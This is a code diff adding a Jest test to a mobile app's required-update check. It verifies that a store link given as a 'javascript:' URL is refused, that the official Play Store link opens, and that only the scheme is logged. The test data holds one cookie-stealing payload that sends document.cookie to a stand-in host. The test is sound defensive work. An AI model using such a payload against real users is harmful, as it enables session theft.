@@ -92,6 +92,19 @@ describe('checkForUpdate: required update', () => {
     expect(platformTesting.linking.opened()).toEqual([link]);
   });
 
+  it('opens the store link instead of a store page the opener refuses, logging its scheme only', async () => {
+    platformTesting.os.setOS('android');
+    world.remoteConfig = { minimum_required_version: '11.0.0' };
+    listStoreVersion('10.2.0', 'javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await checkForUpdate();
+    dialogs.press('Update Now');
+    await jest.advanceTimersByTimeAsync(0);
+    expect(platformTesting.linking.opened()).toEqual([DeploymentSettings.PLAY_STORE_URL]);
+    const events = platformTesting.crashReporting.events();
+    expect(events).toMatchObject([{ level: 'warning', extra: { scheme: 'javascript' } }]);
+    expect(JSON.stringify(events)).not.toContain('evil.example');
+  });
+
   it('shows again at every check, and marks the time so no optional alert follows', async () => {
     world.remoteConfig = { minimum_required_version: '11.0.0' };
     listStoreVersion('12.0.0');
